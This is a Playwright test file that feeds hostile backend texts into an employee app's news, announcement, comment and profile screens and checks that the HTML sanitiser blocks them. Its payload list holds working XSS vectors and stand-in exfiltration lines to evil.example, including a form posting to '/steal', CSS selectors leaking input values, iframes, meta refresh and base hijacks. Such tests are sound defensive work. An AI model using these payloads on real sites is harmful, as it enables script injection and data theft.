import { afterEach, describe, expect, it } from 'vitest';
import type { Locator, Page, Request } from 'playwright-core';
import { LEFT_OUT } from '../src/ui/html/budget.ts';
import type { App } from './harness.ts';
import type { PolicyViolation } from './policyWatch.ts';
import { PEGAWAI, loggedIn, setFault, tab, toastShows, WAIT_MS } from './faultSupport.ts';

// Texts from the backend are written by people, and some are hostile. Each row goes into every
// text field of the Info tab's replies (announcements, news, comments, the reply to a comment);
// the page must run none of it, draw none of it outside its card, load nothing from elsewhere,
// not reload and not freeze.

const EVIL = 'https://evil.example';
const HIT = 'window.__hacked=1';

const PAYLOADS: Array<[string, string]> = [
  ['script', `<script>${HIT}</script><p>teks</p>`],
  ['event handlers', `<img src="/images/no_berita.png" onerror="${HIT}" onload="${HIT}"><p onclick="${HIT}" onmouseover="${HIT}">arahkan</p>`],
  ['javascript: link', `<a href="javascript:${HIT}">tautan skrip</a>`],
  ['entity-encoded javascript: link', `<a href="&#106;avascript&#58;${HIT}">tautan kode</a><a href="jav&#x09;ascript:${HIT}">tab</a>`],
  ['data: link', `<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cub3BlbmVyLl9faGFja2VkPTE8L3NjcmlwdD4=">tautan data</a>`],
  ['entity-encoded data: link', `<a href="&#100;&#97;&#116;&#97;:text/html,<script>${HIT}</script>">data kode</a>`],
  ['svg', `<svg onload="${HIT}"><script>${HIT}</script><a href="javascript:${HIT}"><text y="20">svg</text></a></svg>`],
  ['iframe', `<iframe src="${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.__hacked=1</script>"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e">`],
  ['style element', `<style>*{background:#00ff00!important;color:#00ff00!important} header,.MuiAppBar-root{display:none!important}</style><p>gaya</p>`],
  ['style attribute', `<p style="color:#00ff00;font-size:300px;line-height:300px;margin-left:-2000px;transform:scale(5)">besar</p>`],
  ['fixed overlay', `<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)">menutup semua</div><div style="position:absolute;top:0;left:0;width:100vw;height:100vh">lapisan</div>`],
  ['css url()', `<p style="background:url(${EVIL}/bg.png)">latar</p><div style="background-image:url('${EVIL}/bg2.png');list-style:url(${EVIL}/li.png)">x</div>`],
  ['attribute selector', `<style>input[value$="a"]{background:url(${EVIL}/a)} input[value$="r"]{background:url(${EVIL}/r)}</style><p>pantau</p>`],
  ['form', `<form action="${EVIL}/steal" method="post"><input name="q" value="isi"><button type="submit">Kirim palsu</button></form><button formaction="${EVIL}/b">tombol</button>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/"><p>segar</p>`],
  ['base', `<base href="${EVIL}/"><a href="/x">relatif</a><img src="images/no_berita.png">`],
  ['outside images', `<img src="http://evil.example/h.png"><img src="${EVIL}/i.png"><img src="//evil.example/p.png"><img src="data:image/svg+xml,<svg onload=alert(1)>">`],
  ['link and import', `<link rel="stylesheet" href="${EVIL}/s.css"><link rel="prefetch" href="${EVIL}/p"><style>@import url(${EVIL}/i.css)</style>`],
  ['right-to-left override', '\u202Eكلمة\u202D teks \u202E1202-10-10 <b>\u202Etebal</b>'],
  ['mutation', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${HIT}>`],
];

const BIG: Array<[string, string]> = [
  ['1 MB body', `<p>${'kata panjang '.repeat(90_000)}</p>`],
  ['20,000-character word', `<p>${'W'.repeat(20_000)}</p>`],
  ['20,000-character word, plain', 'M'.repeat(20_000)],
];

const PATHS = {
  announcements: 'service/list_pengumuman_neww2/format/json',
  news: 'service/cari_berita_neww2/format/json',
  newsComments: 'service/list__comment_berita/format/json',
  announcementComments: 'service/list__comment_pengumuman/format/json',
  saveNewsComment: 'service/save_comment_berita/format/json',
  saveAnnouncementComment: 'service/save_comment_pengumuman/format/json',
} as const;

const json = (body: unknown) => ({ status: 200, body: JSON.stringify(body) });

/** A very long payload in full in a body, and its first 20,000 characters in every shorter field. */
const short = (p: string) => p.slice(0, 20_000);

/** Every reply of the Info tab, each text field holding a payload. */
function hostileReplies(app: App, rows: Array<[string, string]>, saved: string): void {
  const whole = <T>(list: T[]) => ({ list, total: list.length, jumlah: list.length });
  setFault(app, PATHS.announcements, json(whole(rows.map(([name, p], i) => ({
    tgl_pengumuman: short(p), date_pengumuman: short(p), id_pengumuman: String(i + 1), judul_pengumuman: `${name} ${short(p)}`,
    isi_pengumuman: p, type_target: short(p), target_id: short(p),
  })))));
  setFault(app, PATHS.news, json(whole(rows.map(([name, p], i) => ({
    tgl_berita: short(p), date_berita: short(p), id_berita: String(i + 1), judul_berita: `${name} ${short(p)}`,
    creator_berita: short(p), isi_berita: p,
  })))));
  // A 1 MB comment in full on one of the two detail pages: justified as comments are, it costs the
  // browser seconds to lay out, and twice would be only slower, not another case.
  const comments = (key: string, full: boolean) => json({
    list: rows.map(([name, p], i) => ({
      id_comment: String(i + 1), waktu: short(p), tgl: short(p), [key]: '1', content: full ? p : short(p), sender: short(p),
      nama: `${name} ${short(p)}`, id_company: short(p),
    })),
    jumlah: rows.length,
  });
  setFault(app, PATHS.newsComments, comments('id_berita', true));
  setFault(app, PATHS.announcementComments, comments('id_pengumuman', false));
  setFault(app, PATHS.saveNewsComment, json({ status: 1, result: saved }));
  setFault(app, PATHS.saveAnnouncementComment, json({ status: 1, result: saved }));
}

interface Watch {
  requests: string[];
  dialogs: string[];
}

function watch(app: App): Watch {
  const w: Watch = { requests: [], dialogs: [] };
  app.context.on('request', (r: Request) => w.requests.push(r.url()));
  app.page.on('dialog', (d) => {
    w.dialogs.push(d.message());
    void d.dismiss();
  });
  return w;
}

/** What on screen breaks the rules; empty when nothing does. */
async function breaches(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = [];
    const w = window as unknown as { __hacked?: unknown; __sameDocument?: unknown };
    if (w.__hacked !== undefined) found.push('a payload ran');
    if (w.__sameDocument !== true) found.push('the page was reloaded or left');
    if (document.documentElement.scrollWidth > innerWidth) found.push(`the page scrolls sideways (${document.documentElement.scrollWidth})`);
    // The page's own policy is the one meta with http-equiv.
    if (document.querySelector('base, meta[http-equiv]:not([http-equiv="Content-Security-Policy"]), iframe, object, embed, frame')) {
      found.push('a base, meta, frame or object is in the page');
    }
    if (document.querySelectorAll('meta[http-equiv]').length !== 1 || !document.head.querySelector('meta[http-equiv="Content-Security-Policy"]')) {
      found.push('the page policy is missing or doubled');
    }
    const forbidden = 'script, style, link, meta, form, input, button, textarea, select, iframe, svg, math, object, embed';
    for (const view of Array.from(document.querySelectorAll<HTMLElement>('[data-testid="html-view"]'))) {
      const bad = view.querySelector(forbidden);
      if (bad) found.push(`the HTML view drew <${bad.tagName.toLowerCase()}>`);
      const card = view.closest('.MuiCard-root')?.getBoundingClientRect();
      const box = view.getBoundingClientRect();
      if (!card || box.left < card.left - 0.5 || box.right > card.right + 0.5) found.push('an HTML view is wider than its card');
      for (const el of Array.from(view.querySelectorAll<HTMLElement>('*'))) {
        const style = getComputedStyle(el);
        if (style.position !== 'static' && style.position !== 'relative') found.push(`an element in the body is ${style.position}`);
        if (style.backgroundImage !== 'none' || style.listStyleImage !== 'none') found.push('an element in the body has a background picture');
        if (style.transform !== 'none') found.push('an element in the body is transformed');
      }
    }
    for (const card of Array.from(document.querySelectorAll<HTMLElement>('.MuiCard-root'))) {
      const r = card.getBoundingClientRect();
      if (r.width > 0 && (r.left < -0.5 || r.right > innerWidth + 0.5)) found.push('a card reaches past the screen');
    }
    // The title bar and the bottom navigation are what a tap there hits (the shown page's, not a hidden one's).
    const shown = (el: Element) => el.getBoundingClientRect().width > 0 && !el.closest('[inert]');
    const hits = (el: Element) => {
      const r = el.getBoundingClientRect();
      const at = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
      return at !== null && (el.contains(at) || at.contains(el));
    };
    const bars = [...Array.from(document.querySelectorAll('header h1')), ...Array.from(document.querySelectorAll('.MuiBottomNavigation-root button'))].filter(shown);
    if (bars.length === 0) found.push('no title bar is shown');
    for (const bar of bars) if (!hits(bar)) found.push(`something covers "${bar.textContent}"`);
    for (const el of Array.from(document.querySelectorAll('header, [class*="MuiAppBar"]'))) {
      if (getComputedStyle(el).display === 'none') found.push('the title bar is hidden');
    }
    for (const el of Array.from(document.querySelectorAll('body *'))) {
      const color = getComputedStyle(el).backgroundColor;
      if (color === 'rgb(0, 255, 0)') {
        found.push('a body style recoloured the app');
        break;
      }
    }
    return found;
  });
}

function outside(app: App, requests: readonly string[]): string[] {
  return requests.filter((url) => !url.startsWith(app.url) && !url.startsWith('data:') && !url.startsWith('blob:'));
}

// Chromium reports an inline handler as refused as soon as a parser reads it, even into the inert
// template the sanitiser parses a body in: such a report says the policy held (the handler never
// ran, and the sanitiser drops it), not that a screen needs more than the policy allows.
const refusedWhileSanitising = (v: PolicyViolation) =>
  v.directive === 'script-src-attr' && /\/assets\/HtmlViewImpl-[\w-]+\.js:/.test(v.source);

function dropRefusedWhileSanitising(violations: PolicyViolation[] | undefined): PolicyViolation[] {
  if (!violations) return [];
  const others = violations.filter((v) => !refusedWhileSanitising(v));
  violations.splice(0, violations.length, ...others);
  return others;
}

type WatchedApp = App & { violations?: PolicyViolation[] };

let app: WatchedApp | undefined;
afterEach(async () => {
  dropRefusedWhileSanitising(app?.violations);
  await app?.close();
  app = undefined;
});

async function openInfo(rows: Array<[string, string]>, saved: string) {
  app = await loggedIn({}, PEGAWAI);
  const seen = watch(app);
  const { page } = app;
  await page.evaluate(() => ((window as unknown as { __sameDocument: boolean }).__sameDocument = true));
  hostileReplies(app, rows, saved);
  await tab(page, 'Info').click();
  await page.getByRole('heading', { name: 'Informasi' }).waitFor();
  return { page, seen, current: app };
}

async function expectClean(current: WatchedApp, page: Page, seen: Watch, where: string) {
  expect(await breaches(page), where).toEqual([]);
  expect(dropRefusedWhileSanitising(current.violations), where).toEqual([]);
  expect(outside(current, seen.requests), where).toEqual([]);
  expect(seen.dialogs, where).toEqual([]);
  // The browser's console line for each such report; an inline handler of the app's own would
  // still fail above, as a report from its own chunk.
  expect(current.errors.filter((e) => !e.startsWith('console: Executing inline event handler violates')), where).toEqual([]);
}

describe('hostile texts from the backend', () => {
  it('the policy watch itself sees a refused script', async () => {
    app = await loggedIn({}, PEGAWAI);
    const violations = app.violations!;
    await app.page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.__hacked = 1';
      document.body.append(s);
    });
    await expect.poll(() => violations.map((v) => v.directive)).toContain('script-src-elem');
    expect(await app.page.evaluate(() => (window as unknown as { __hacked?: number }).__hacked)).toBeUndefined();
    // Seen, and now forgotten so that this test's close does not fail on it.
    violations.length = 0;
  });

  it.each([
    ['markup, scripts, styles and links', PAYLOADS.slice(0, 10)],
    ['more markup, images and text direction', PAYLOADS.slice(10)],
    ['a 1 MB body', BIG.slice(0, 1)],
    ['20,000-character words', BIG.slice(1)],
  ])('%s: nothing runs, nothing leaves its card, nothing loads from elsewhere', async (_group, rows) => {
    const saved = rows.map(([, p]) => short(p)).join(' ');
    // The toast with the reply to a comment shows the payloads as text; its first word is enough to find it.
    const savedStart = saved.split(/\s/)[0].slice(0, 40);
    const { page, seen, current } = await openInfo(rows, saved);

    // News: the list, then one item with its comments, then a comment that is answered with the payloads.
    const news = page.getByRole('list', { name: 'Berita' });
    await news.locator(':scope > [role="listitem"]').first().waitFor({ timeout: WAIT_MS });
    expect(await news.locator(':scope > [role="listitem"]').count()).toBe(rows.length);
    await expectClean(current, page, seen, 'news list');
    // Near the top: a row with a long body is far taller than the screen.
    await news.locator(':scope > [role="listitem"]').first().click({ position: { x: 30, y: 20 } });
    // Only the comments near the screen are drawn; each tells the length of the whole list.
    const firstComment = page.getByRole('list', { name: 'Komentar' }).getByRole('listitem').first();
    await firstComment.waitFor({ timeout: WAIT_MS });
    expect(await firstComment.getAttribute('aria-setsize')).toBe(String(rows.length));
    await page.getByRole('textbox', { name: 'Tulis Komentar' }).pressSequentially('rahasia');
    await page.getByRole('button', { name: 'Kirim' }).click();
    await toastShows(page, savedStart);
    await expectClean(current, page, seen, 'news detail');
    await page.getByRole('button', { name: 'Kembali' }).click();

    // Announcements: the list of formatted bodies, then the last one's detail page, the list kept below it.
    await page.getByRole('tab', { name: 'Pengumuman' }).click();
    const list = page.getByRole('list', { name: 'Pengumuman' });
    await list.locator('[data-testid="html-view"]').first().waitFor({ timeout: WAIT_MS });
    expect(await list.locator('[data-testid="html-view"]').count()).toBe(rows.length);
    await expectClean(current, page, seen, 'announcement list');
    await list.locator(':scope > [role="listitem"]').last().click({ position: { x: 30, y: 20 } });
    await page.getByRole('list', { name: 'Komentar' }).getByRole('listitem').first().waitFor({ timeout: WAIT_MS });
    // The characters typed while the body's styles would be in force go nowhere but our backend.
    await page.getByRole('textbox', { name: 'Tulis Komentar' }).pressSequentially('rahasia bear');
    await page.getByRole('button', { name: 'Kirim' }).click();
    await toastShows(page, savedStart);
    await expectClean(current, page, seen, 'announcement detail');

    // Still alive: the back button and the tabs answer.
    await page.getByRole('button', { name: 'Kembali' }).click();
    await tab(page, 'Akun').click();
    await tab(page, 'Info').click();
    await page.getByRole('list', { name: 'Berita' }).waitFor({ timeout: WAIT_MS });
    await expectClean(current, page, seen, 'after leaving');
  });
});

describe('hostile texts elsewhere', () => {
  it('the account screen shows hostile profile texts as plain text, inside the screen', async () => {
    app = await loggedIn({}, PEGAWAI);
    const seen = watch(app);
    const { page } = app;
    await page.evaluate(() => ((window as unknown as { __sameDocument: boolean }).__sameDocument = true));
    const text = (i: number) => `${PAYLOADS[i % PAYLOADS.length][1]} ${'X'.repeat(20_000)}`;
    const keys = ['nama', 'panggilan', 'id', 'divisi', 'jabatan', 'company', 'tempat_lahir', 'tgl_lahir', 'telepon', 'jk', 'email', 'alamat'];
    setFault(app, 'service/cek_akun2/format/json', json({
      success: 1,
      ...Object.fromEntries(keys.map((k, i) => [k, text(i)])),
      url_foto: `/images/account_photo_icon.png" onerror="${HIT}`,
    }));
    await tab(page, 'Akun').click();
    await page.getByText(PAYLOADS[0][1], { exact: false }).first().waitFor({ timeout: WAIT_MS });
    await expectClean(app, page, seen, 'account screen');
  });
});

/** What an HTML view holds: its elements, their deepest nesting and its text. */
function drawnIn(view: Locator): Promise<{ elements: number; depth: number; text: string }> {
  return view.evaluate((root) => {
    let depth = 0;
    for (const el of Array.from(root.querySelectorAll('*'))) {
      let d = 0;
      for (let at: Element | null = el; at && at !== root; at = at.parentElement) d += 1;
      depth = Math.max(depth, d);
    }
    return { elements: root.querySelectorAll('*').length, depth, text: root.textContent ?? '' };
  });
}

/** As much as a phone slowed 4x draws well within a frame budget's few hundred milliseconds. */
const ROW_AT_MOST = { elements: 200, depth: 24 };
const DETAIL_AT_MOST = { elements: 800, depth: 40 };

async function expectWithin(view: Locator, budget: { elements: number; depth: number }, where: string): Promise<void> {
  const drawn = await drawnIn(view);
  expect(drawn.elements, where).toBeLessThanOrEqual(budget.elements);
  expect(drawn.depth, where).toBeLessThanOrEqual(budget.depth);
  expect(drawn.text.endsWith(LEFT_OUT), where).toBe(true);
}

describe('bodies too large to draw whole', () => {
  it('10,000 nested tables and 100,000 paragraphs: each row draws their start, the detail a bounded part, and the screens answer', async () => {
    app = await loggedIn({}, PEGAWAI);
    const { page } = app;
    const bodies = [
      ['Tabel bersarang', '<table><tr><td>'.repeat(10_000) + 'dalam' + '</td></tr></table>'.repeat(10_000)],
      ['Seratus ribu paragraf', '<p>paragraf</p>'.repeat(100_000)],
    ];
    setFault(app, PATHS.announcements, json({
      list: bodies.map(([judul, isi], i) => ({ id_pengumuman: String(901 + i), judul_pengumuman: judul, tgl_pengumuman: '1 Jan 2026', isi_pengumuman: isi })),
      total: bodies.length,
      jumlah: bodies.length,
    }));
    await tab(page, 'Info').click();
    await page.getByRole('tab', { name: 'Pengumuman' }).click();
    const rows = page.getByRole('list', { name: 'Pengumuman' }).locator(':scope > [role="listitem"]');
    await rows.nth(bodies.length - 1).locator('[data-testid="html-view"] *').first().waitFor({ timeout: WAIT_MS });
    for (const [i, [judul]] of bodies.entries()) {
      await expectWithin(rows.nth(i).getByTestId('html-view'), ROW_AT_MOST, `row ${judul}`);
      await rows.nth(i).getByText(judul).click();
      // The detail is the page on top; the list below it is inert.
      const field = page.getByRole('textbox', { name: 'Tulis Komentar' });
      await field.waitFor({ timeout: WAIT_MS });
      await expectWithin(page.locator(':not([inert]) > * [data-testid="html-view"]').last(), DETAIL_AT_MOST, `detail ${judul}`);
      await field.fill('masih bisa diketik');
      expect(await field.inputValue()).toBe('masih bisa diketik');
      await page.getByRole('button', { name: 'Kembali' }).click();
      await field.waitFor({ state: 'detached', timeout: WAIT_MS });
    }
    expect(app.errors).toEqual([]);
  });
});
